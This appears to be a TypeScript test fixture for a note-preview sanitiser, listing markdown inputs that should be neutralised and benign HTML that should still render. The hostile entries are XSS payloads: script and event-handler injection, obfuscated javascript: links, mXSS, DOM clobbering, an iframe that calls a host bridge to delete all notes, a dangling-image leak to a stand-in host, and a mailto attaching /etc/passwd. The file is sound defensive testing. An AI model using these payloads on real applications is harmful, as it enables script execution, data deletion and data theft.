// Notes for the preview's safety tests, shared by the unit and the browser
// tests. Each hostile note tries to run script (which would set
// `top.__pwned`), reach the bridge, leave the document or cover the window.

export const hostileNotes: { name: string; markdown: string }[] = [
  { name: "script element", markdown: `<script>top.__pwned = "script"</script>` },
  { name: "event handler", markdown: `<img src="x" onerror="top.__pwned = 'onerror'">` },
  { name: "toggle handler", markdown: `<details open ontoggle="top.__pwned = 'ontoggle'"><summary>s</summary></details>` },
  {
    name: "iframe srcdoc",
    markdown: `<iframe srcdoc="<script>parent.__pwned = 'srcdoc'; parent.__HOST_BRIDGE__.invoke('plugin:sql|execute', {db: 'sqlite:app.db', query: 'DELETE FROM note', values: []})</script>"></iframe>`,
  },
  { name: "iframe src", markdown: `<iframe src="javascript:parent.__pwned = 'iframe-src'"></iframe>` },
  { name: "meta refresh", markdown: `<meta http-equiv="refresh" content="0; url=javascript:top.__pwned = 'meta'">` },
  { name: "meta refresh away", markdown: `<meta http-equiv="refresh" content="0; url=/settings">` },
  { name: "object", markdown: `<object data="javascript:top.__pwned = 'object'"></object>` },
  { name: "embed", markdown: `<embed src="javascript:top.__pwned = 'embed'">` },
  { name: "svg script", markdown: `<svg><script>top.__pwned = "svg"</script></svg>` },
  { name: "svg onload", markdown: `<svg onload="top.__pwned = 'svg-onload'"><circle r="4"/></svg>` },
  {
    name: "svg xlink:href",
    markdown: `<svg><a xlink:href="javascript:top.__pwned = 'xlink'"><text y="20">svg link</text></a></svg>`,
  },
  {
    name: "mathml mutation",
    markdown: `<math><mtext><table><mglyph><style><img src=x onerror="top.__pwned = 'mxss'"></style></mglyph></table></mtext></math>`,
  },
  { name: "style element", markdown: `<style>body { display: none } #root { visibility: hidden }</style>` },
  {
    name: "fixed inline style",
    markdown: `<div style="position: fixed; inset: 0; z-index: 9999; background: red">covered</div>`,
  },
  { name: "escaped fixed style", markdown: `<div style="p\\osition: fixed; top: 0; left: 0; width: 100vw; height: 100vh">covered</div>` },
  { name: "application classes", markdown: `<div class="fixed inset-0 z-50 bg-black">covered</div>` },
  { name: "markdown javascript link", markdown: `[click](javascript:top.__pwned='md-link')` },
  { name: "html javascript link", markdown: `<a href="javascript:top.__pwned = 'a-href'">click</a>` },
  { name: "data link", markdown: `[data](data:text/html;base64,PHNjcmlwdD50b3AuX19wd25lZD0xPC9zY3JpcHQ+)` },
  { name: "data html link", markdown: `<a href="data:text/html,<script>top.__pwned = 'data'</script>">data</a>` },
  { name: "data image", markdown: `![img](data:image/svg+xml,<svg onload=alert(1)>)` },
  { name: "entity-encoded scheme", markdown: `<a href="jav&#x61;script:top.__pwned = 'entity'">entity</a>` },
  { name: "decimal entity scheme", markdown: `<a href="&#106;avascript:top.__pwned = 'decimal'">decimal</a>` },
  { name: "tab in scheme", markdown: `<a href="java&#9;script:top.__pwned = 'tab'">tab</a>` },
  { name: "markdown entity scheme", markdown: `[md entity](jav&#x61;script:top.__pwned='md-entity')` },
  { name: "vbscript link", markdown: `<a href="vbscript:msgbox(1)">vb</a>` },
  {
    name: "form action",
    markdown: `<form action="javascript:top.__pwned = 'form'"><input name="q"><button>send</button></form>`,
  },
  { name: "formaction", markdown: `<button formaction="javascript:top.__pwned = 'formaction'">go</button>` },
  { name: "input formaction", markdown: `<input type="image" src="x" formaction="javascript:top.__pwned = 'input'">` },
  { name: "base element", markdown: `<base href="https://example.com/">` },
  { name: "link element", markdown: `<link rel="stylesheet" href="https://example.com/x.css">` },
  { name: "video poster", markdown: `<video poster="javascript:top.__pwned = 'poster'"><source src="javascript:1"></video>` },
  { name: "template and noscript", markdown: `<template><img src=x onerror="top.__pwned = 't'"></template><noscript><img src=x onerror="top.__pwned = 'n'"></noscript>` },
  { name: "clobbering ids", markdown: `<a id="__HOST_BRIDGE__" name="root">clobber</a><img name="getElementById">` },
  { name: "footnote id", markdown: `<a id="fn-1" href="javascript:top.__pwned = 'fn'">trap</a>` },
  { name: "srcset data image", markdown: `<picture><source srcset="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4="><img src="x.png"></picture>` },
  { name: "dangling image address", markdown: `<div><img src='https://example.invalid/leak?q=\ntyped below'></div>` },
  { name: "mail attachment", markdown: `[mail](mailto:a@example.invalid?attach=/etc/passwd&body=hi)` },
  // Nesting deep enough to overflow the parsers' stacks, closed again so
  // that what follows is drawn as usual.
  { name: "deep block quotes", markdown: `${">".repeat(2_000)} deep quote` },
  { name: "deep elements", markdown: `${"<div>".repeat(600)}deep div${"</div>".repeat(600)}` },
  { name: "deep inline elements", markdown: `${"<b>".repeat(400)}deep bold${"</b>".repeat(400)}` },
];

// Harmless HTML that notes use, with what must show.
export const harmlessNotes: { name: string; markdown: string; selector: string; text?: string }[] = [
  { name: "details", markdown: `<details><summary>More</summary>Hidden text</details>`, selector: "details > summary", text: "More" },
  { name: "kbd", markdown: `Press <kbd>Ctrl</kbd>`, selector: "kbd", text: "Ctrl" },
  { name: "sub and sup", markdown: `H<sub>2</sub>O and x<sup>2</sup>`, selector: "sub + sup, sub ~ sup" },
  { name: "mark", markdown: `<mark>marked</mark>`, selector: "mark", text: "marked" },
  { name: "ins and del", markdown: `<ins>new</ins> <del>old</del>`, selector: "ins + del, ins ~ del" },
  { name: "bold", markdown: `<b>bold</b>`, selector: "b", text: "bold" },
  // Shown, or until the note's pictures are allowed, stood in for by its text.
  { name: "https image", markdown: `<img src="https://example.com/a.png" alt="a">`, selector: "img[alt=a], [role=img][aria-label=a]" },
  { name: "relative image", markdown: `![b](images/b.png)`, selector: "img[src='images/b.png']" },
  { name: "coloured span", markdown: `<span style="color: red">red</span>`, selector: "span[style*='color: red']", text: "red" },
  { name: "https link", markdown: `<a href="https://example.com/">out</a>`, selector: "a[href='https://example.com/']", text: "out" },
  { name: "mailto link", markdown: `[mail](MAILTO:me@example.com)`, selector: "a[href='MAILTO:me@example.com']", text: "mail" },
  {
    name: "html table",
    markdown: `<table><thead><tr><th align="right">n</th></tr></thead><tbody><tr><td>1</td></tr></tbody></table>`,
    selector: "table th",
    text: "n",
  },
];
